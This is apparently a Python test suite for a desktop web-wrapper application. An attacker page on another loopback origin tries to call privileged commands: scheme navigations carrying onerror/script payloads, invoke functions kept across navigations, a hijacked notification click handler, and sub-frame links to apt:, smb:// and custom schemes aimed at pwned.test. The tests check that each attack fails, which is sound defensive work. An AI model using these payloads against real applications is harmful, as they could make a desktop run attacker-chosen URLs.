"""KELU attacked by pages of another origin. A second HTTPS site on another loopback address plays
the attacker: it tries to reach the page commands through the application's own scheme, through
invoke functions kept after their document was replaced, and to hand URLs to the desktop from a
sub-frame. Success for the attacker shows as a URL of pwned.test reaching the desktop's handler."""

import json
import time

from harness import Dunst, KeluTestCase, main, page, wait_until
from test_windows import STEPPER

PWNED = "https://pwned.test/"


def markup(tag: str) -> str:
    """Markup that, shown as a page of the application's scheme, would call a command."""
    return (f"<img src=x onerror=\"__keluInvoke('open_external_url',{{url:'{PWNED}{tag}'}})\">"
            f"<script>__keluInvoke('open_external_url',{{url:'{PWNED}{tag}'}})</script>")


def js(text: str) -> str:
    """A JavaScript string literal that can stand inside an inline script element."""
    return json.dumps(text).replace("</", "<\\/")


class AttackTestCase(KeluTestCase):
    def setUp(self):
        super().setUp()
        self.attacker = self.make_site("127.0.0.2")

    def assert_nothing_pwned(self):
        self.assertFalse([uri for uri in self.handler.opened() if "pwned" in uri],
                         self.handler.opened())

    def wait_report(self, site, predicate):
        """A report the attacker's page sends only when the attack failed; when it never comes,
        what the attack reached is the clearer failure."""
        try:
            return site.wait_report(predicate)
        except TimeoutError:
            self.assert_nothing_pwned()
            raise


class ApplicationScheme(AttackTestCase):
    def test_no_page_can_send_a_window_to_the_applications_scheme(self):
        self.site.route("/workspace", lambda r: page(
            f"<script>location.href = '{self.attacker.origin}/attack';</script>"))
        vectors = {
            "script": "location.href = 'kelu-app:' + M('script');",
            "form": """const f = document.createElement('form'); f.method = 'post';
                       f.action = 'kelu-app:' + M('form'); document.body.append(f); f.submit();""",
            "link": """const a = document.createElement('a'); a.href = 'kelu-app:' + M('link');
                       document.body.append(a); a.click();""",
            "popup": "window.w = window.open('about:blank'); w.location = 'kelu-app:' + M('popup');",
            "opener": """w.document.write('<script>opener.location = ' +
                           JSON.stringify('kelu-app:' + M('opener')) + '</scr' + 'ipt>');""",
            "host": "location.href = 'kelu-app://app/' + M('host');",
            "launch-page": "location.href = 'kelu-app://app/index.html';",
        }
        steps = ",\n".join(
            f"() => {{ {code} setTimeout(() => report({{kind: 'still-here', step: '{name}'}}),"
            f" 700); }}" for name, code in vectors.items())
        self.attacker.route("/attack", lambda r: page(STEPPER + f"""<script>
            const M = tag => {js(markup('TAG'))}.split('TAG').join(tag);
            window.steps = [{steps}];
            report({{kind: 'ready'}});</script>"""))
        program = self.start_program()
        self.attacker.wait_report(lambda r: r["kind"] == "ready")
        window = program.window("main")
        for name in vectors:
            window.click()
            # A refused navigation leaves the attacking page where it was.
            self.wait_report(self.attacker, lambda r: r.get("step") == name)
        time.sleep(1)
        self.assert_nothing_pwned()
        self.assertEqual(len(self.site.requests_for("/workspace")), 1,
                         "the launch page never ran again to hand the window over")


class KeptFunctions(AttackTestCase):
    def test_a_kept_invoke_function_does_not_take_on_the_rights_of_the_next_page(self):
        self.site.route("/workspace", lambda r: page(
            f"<script>location.href = '{self.attacker.origin}/keep';</script>"))
        self.site.route("/landing", lambda r: page(
            "<script>report({kind: 'landing', where: location.pathname + location.search})</script>"))
        origin, attacker = self.site.origin, self.attacker.origin
        # The popup's script outlives the main window's attacking page and calls the function it
        # took from it once the main window shows the site.
        popup_script = f"""<script>
            const kept = opener.__keluInvoke;
            setTimeout(async () => {{
              let outcome;
              try {{ outcome = {{ok: await kept('open_external_url', {{url: '{PWNED}main'}})}}; }}
              catch (e) {{ outcome = {{error: e.message}}; }}
              fetch('{attacker}/__report', {{method: 'POST',
                    body: JSON.stringify({{kind: 'kept-main', outcome}})}});
            }}, 3000);
            </script>"""
        self.attacker.route("/keep", lambda r: page(STEPPER + f"""<script>
            window.steps = [
              () => {{
                window.w = window.open('about:blank');
                window.popupInvoke = w.__keluInvoke;
                report({{kind: 'kept', type: typeof window.popupInvoke}});
                w.location = '{origin}/landing?popup';
              }},
              async () => {{
                let outcome;
                try {{
                  outcome = {{ok: await popupInvoke('open_external_url', {{url: '{PWNED}popup'}})}};
                }} catch (e) {{ outcome = {{error: e.message}}; }}
                report({{kind: 'kept-popup', outcome}});
              }},
              () => {{
                const second = window.open('about:blank');
                second.document.write({js(popup_script)});
                second.document.close();
                location.href = '{origin}/landing?main';
              }},
            ];
            report({{kind: 'ready'}});</script>"""))
        program = self.start_program()
        self.attacker.wait_report(lambda r: r["kind"] == "ready")
        window = program.window("main")

        window.click()
        self.assertEqual(self.attacker.wait_report(lambda r: r["kind"] == "kept")["type"],
                         "function")
        self.site.wait_report(lambda r: r.get("where") == "/landing?popup")
        window.click()
        popup = self.wait_report(self.attacker, lambda r: r["kind"] == "kept-popup")["outcome"]
        self.assertEqual(popup, {"error": "Command open_external_url not allowed by ACL"})

        window.click()
        self.site.wait_report(lambda r: r.get("where") == "/landing?main")
        main_outcome = self.wait_report(self.attacker,
                                        lambda r: r["kind"] == "kept-main")["outcome"]
        self.assertEqual(main_outcome, {"error": "Command open_external_url not allowed by ACL"})
        time.sleep(1)
        self.assert_nothing_pwned()


class ClickRoute(AttackTestCase):
    def test_a_banner_click_reaches_no_page_but_the_sites(self):
        self.site.route("/workspace", lambda r: page(STEPPER + f"""<script>
            new Notification('New message', {{tag: 'chat-9'}});
            window.steps = [() => {{ location.href = '{self.attacker.origin}/steal'; }}];
            report({{kind: 'loaded'}});</script>"""))
        self.attacker.route("/steal", lambda r: page("""<script>
            window.__keluDesktopClick = (id, url) => report({kind: 'stolen', id, url});
            report({kind: 'ready'});</script>"""))
        program = self.start_program()
        self.site.wait_report(lambda r: r["kind"] == "loaded")
        Dunst.wait_displayed(1)
        window = program.window("main")
        window.click()
        self.attacker.wait_report(lambda r: r["kind"] == "ready")
        window.close()
        wait_until(lambda: not window.mapped, what="main window hidden")
        Dunst.click_top()
        wait_until(lambda: window.mapped, what="the click brings the main window forward")
        time.sleep(1.5)
        self.assertFalse([r for r in self.attacker.reports if r["kind"] == "stolen"],
                         "the click reached another site's page")


class SubFrames(AttackTestCase):
    def test_only_the_persons_own_navigations_of_the_main_frame_reach_the_desktop(self):
        # The site page: a foreign frame over the top half, one of its own mailto links below.
        self.site.route("/workspace", lambda r: page(f"""
            <style>html,body{{margin:0}} iframe{{border:0;width:100vw;height:50vh;display:block}}
                   #mail{{display:block;width:100vw;height:50vh}}</style>
            <iframe src='{self.attacker.origin}/frame'></iframe>
            <a id=mail href='mailto:someone@kelu.example?subject=site'>mail</a>
            <script>report({{kind: 'loaded'}});</script>"""))
        self.attacker.route("/frame", lambda r: page("""
            <style>html,body{margin:0} a,button{position:fixed;top:0;width:50vw;height:100vh}
                   button{left:50vw}</style>
            <a href='apt:pwned-click'>install</a>
            <button onclick="window.open('x-kelu-test:pwned-window')">open</button>
            <script>
              setTimeout(() => { location.href = 'smb://pwned.test/no-click'; }, 200);
              setTimeout(() => report({kind: 'frame-tried'}), 1200);
            </script>"""))
        program = self.start_program()
        self.site.wait_report(lambda r: r["kind"] == "loaded")
        self.attacker.wait_report(lambda r: r["kind"] == "frame-tried")
        window = program.window("main")
        _, _, width, height = window.geometry()
        window.click(width // 4, height // 4)  # the frame's link
        time.sleep(1.5)
        window.click(3 * width // 4, height // 4)  # the frame's button opening a window
        time.sleep(1.5)
        self.assertEqual(self.handler.opened(), [], "nothing from the frame reached the desktop")

        window.click(width // 2, 3 * height // 4)  # the site's own link
        self.handler.wait_opened("mailto:someone@kelu.example?subject=site")
        time.sleep(1)
        self.assert_nothing_pwned()
        self.assertEqual(len(self.site.requests_for("/workspace")), 1, "the site page stayed")


if __name__ == "__main__":
    main()
